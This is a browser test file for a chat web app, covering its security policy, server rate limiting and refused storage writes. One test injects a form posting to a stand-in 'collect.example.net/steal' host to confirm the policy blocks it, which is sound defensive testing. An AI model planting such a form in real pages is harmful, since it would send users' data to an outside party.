// The web build against a server and a browser that get in the way: the page's security policy while chatting,
// a server that asks the client to wait, and storage that refuses every write.
import assert from 'node:assert/strict';
import { test } from 'node:test';
import type { BrowserContext, Page } from 'playwright-core';
import { enterChat, send } from './faults_support';
import { browserSuite, phone, shot } from './harness';

const suite = browserSuite({ backend: true });

/**
 * Anchored at both ends, and the id part admits no slash: "conversations/7/messages" matches,
 * while "conversations/7/messages/3" does not.
 */
const sendPath = '^conversations/[^/]+/messages$';

/** Runs `body` in a fresh phone-sized page; a failure keeps a screenshot of what was shown. */
async function inPage(
  name: string,
  body: (page: Page, context: BrowserContext) => Promise<void>,
  prepare?: (context: BrowserContext) => Promise<unknown>,
): Promise<void> {
  const { context, page } = await phone(suite.browser, { reducedMotion: true });
  context.setDefaultTimeout(15_000);
  try {
    // An init script only reaches documents loaded after it is registered, so `prepare` has to run
    // before `body` makes its first navigation.
    await prepare?.(context);
    await body(page, context);
  } catch (error) {
    // An error from the screenshot itself is swallowed, so the caller still sees the failure that
    // ended `body`. The context is closed only after this, while the page can still be captured.
    await shot(page, `hostile-failed-${name}`).catch(() => {});
    throw error;
  } finally {
    await context.close();
  }
}

/** Resolves once the transcript shows `count` finished answers (each has its copy action once done). */
async function answersDone(page: Page, count: number): Promise<void> {
  // nth() counts from zero, so a `count` of 3 waits for the copy action at index 2. This means at
  // least `count` finished answers, not exactly that many.
  await page
    .getByTestId('message-action-copy')
    .filter({ visible: true })
    .nth(count - 1)
    .waitFor({ timeout: 20_000 });
}

test('the exported page ships its security policy and chats without a single violation', async () => {
  await inPage(
    'csp',
    async (page) => {
      const consoleErrors: string[] = [];
      page.on('console', (m) => {
        if (m.type() === 'error' && /Content Security Policy|Content-Security-Policy/i.test(m.text())) {
          consoleErrors.push(m.text());
        }
      });
      await page.goto(suite.app.url);
      const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
      assert.ok(policy?.includes(`connect-src 'self' ${suite.backend.url}`), `policy: ${policy}`);
      assert.ok(policy?.includes("script-src 'self'") && policy.includes("object-src 'none'"));
      assert.equal(await page.locator('meta[name="referrer"]').getAttribute('content'), 'no-referrer');

      await enterChat(page);
      await send(page, '你好');
      await answersDone(page, 1);
      await page.getByTestId('chat-menu-button').filter({ visible: true }).click();
      await page.getByTestId('drawer-panel').waitFor();

      const violations = await page.evaluate(
        () => (window as unknown as { __violations: string[] }).__violations,
      );
      assert.deepEqual(violations, []);
      assert.deepEqual(consoleErrors, []);

      // A form that markup slipped into the page would post elsewhere is refused, not sent.
      assert.ok(policy?.includes("form-action 'none'"), `policy: ${policy}`);
      const posted: string[] = [];
      page.on('request', (r) => {
        if (r.url().startsWith('https://collect.example.net/')) posted.push(r.url());
      });
      await page.evaluate(() => {
        const form = document.createElement('form');
        form.method = 'post';
        form.action = 'https://collect.example.net/steal';
        form.target = '_self';
        document.body.appendChild(form);
        form.submit();
      });
      await page.waitForFunction(
        () => (window as unknown as { __violations: string[] }).__violations.length > 0,
      );
      const refused = await page.evaluate(
        () => (window as unknown as { __violations: string[] }).__violations,
      );
      assert.deepEqual(refused, ['form-action https://collect.example.net/steal']);
      assert.deepEqual(posted, []);
    },
    (context) =>
      context.addInitScript(() => {
        const seen: string[] = [];
        (window as unknown as { __violations: string[] }).__violations = seen;
        document.addEventListener('securitypolicyviolation', (e) =>
          seen.push(`${e.violatedDirective} ${e.blockedURI}`),
        );
      }),
  );
});

test('a 429 with Retry-After holds retry and send, counting down, and nothing is sent before the time', async () => {
  await inPage('retry-after', async (page) => {
    await page.goto(suite.app.url);
    await enterChat(page);
    await suite.backend.dev('faults', { kind: 'retry_after', path: sendPath, seconds: 4 });
    const sends: number[] = [];
    // Counted as requests leave the page, so a refused send counts too. Only POST is taken, which
    // keeps reads of the same address out of the total.
    page.on('request', (r) => {
      if (r.method() === 'POST' && /\/api\/v1\/conversations\/[^/]+\/messages$/.test(r.url()))
        sends.push(Date.now());
    });
    await send(page, '你好');
    const failure = page.getByTestId('chat-failure').filter({ visible: true });
    await failure.getByText('操作过于频繁，请稍候再试。').waitFor();
    const retry = page.getByTestId('chat-failure-retry').filter({ visible: true });
    // The wait is 4 seconds and some of it may pass before the label is read, so any whole number
    // from 4 down to 1 is accepted. A missing text becomes '' and fails the match.
    assert.match((await retry.textContent()) ?? '', /^[1-4] 秒后可重试$/);
    assert.equal(await retry.isDisabled(), true);

    // With a draft typed in, an empty composer cannot be the reason the send button is disabled.
    await page.getByTestId('chat-composer-input').filter({ visible: true }).fill('下一个问题');
    const sendButton = page.getByTestId('chat-composer-send').filter({ visible: true });
    assert.equal(await sendButton.isDisabled(), true);
    // A plain click() waits for the button to become enabled and would land after the countdown.
    // `force` skips that wait, so both clicks fall inside the held period.
    await sendButton.click({ force: true });
    await retry.click({ force: true });
    assert.equal(sends.length, 1, 'only the refused send went out');

    // The bare label without a number marks the end of the countdown. The `undefined` fills the
    // argument slot of the page function, so that the timeout lands in the options.
    await page.waitForFunction(
      () => document.querySelector('[data-testid="chat-failure-retry"]')?.textContent === '重试',
      undefined,
      { timeout: 10_000 },
    );
    // Checked again at the end of the wait: a forced click that had been queued instead of dropped
    // would appear as a second entry.
    assert.equal(sends.length, 1, 'nothing was sent while the wait lasted');
    assert.equal(
      await page.getByTestId('chat-composer-input').filter({ visible: true }).inputValue(),
      '下一个问题',
    );
    assert.equal(await sendButton.isDisabled(), false);
    await retry.click();
    await answersDone(page, 1);
    // The refused send and its retry make two; the draft in the composer was never sent.
    assert.equal(sends.length, 2);
  });
});

// Reads of localStorage still work here, as only setItem is replaced. IndexedDB cannot be opened
// at all: open() throws at once instead of reporting through an error event on a request.
test('storage that refuses every write: the app chats from memory and says so once', async () => {
  await inPage(
    'storage-refused',
    async (page) => {
      const errors: string[] = [];
      // Collects exceptions that nothing in the page caught, such as a storage refusal that
      // escaped the app's handling.
      page.on('pageerror', (e) => errors.push(e.message));
      await page.goto(suite.app.url);
      // A locator is looked up afresh at each use, so this one serves to see the notice appear, go
      // away and stay away.
      const notice = page
        .getByText('无法在此设备上保存登录状态，关闭后需要重新开始。')
        .filter({ visible: true });
      // The guest identity is minted at start, and its token cannot be kept: told at once.
      await notice.waitFor();
      await enterChat(page);
      await send(page, '你好');
      await answersDone(page, 1);
      await send(page, '再来一个');
      await answersDone(page, 2);
      // The notice has to be gone before the third send; otherwise the count below could not tell
      // a lingering notice from a repeated one.
      await notice.waitFor({ state: 'detached', timeout: 15_000 });
      await send(page, '第三个');
      await answersDone(page, 3);
      assert.equal(await notice.count(), 0, 'told once per run');
      assert.deepEqual(errors, []);
    },
    // As text: the test runner's transpiler would wrap named functions in a helper the page does not have.
    (context) =>
      context.addInitScript({
        content: `
          Object.defineProperty(Storage.prototype, 'setItem', {
            configurable: true,
            value: function () { throw new DOMException('The quota has been exceeded.', 'QuotaExceededError'); },
          });
          Object.defineProperty(IDBFactory.prototype, 'open', {
            configurable: true,
            value: function () { throw new DOMException('Refused.', 'SecurityError'); },
          });
        `,
      }),
  );
});
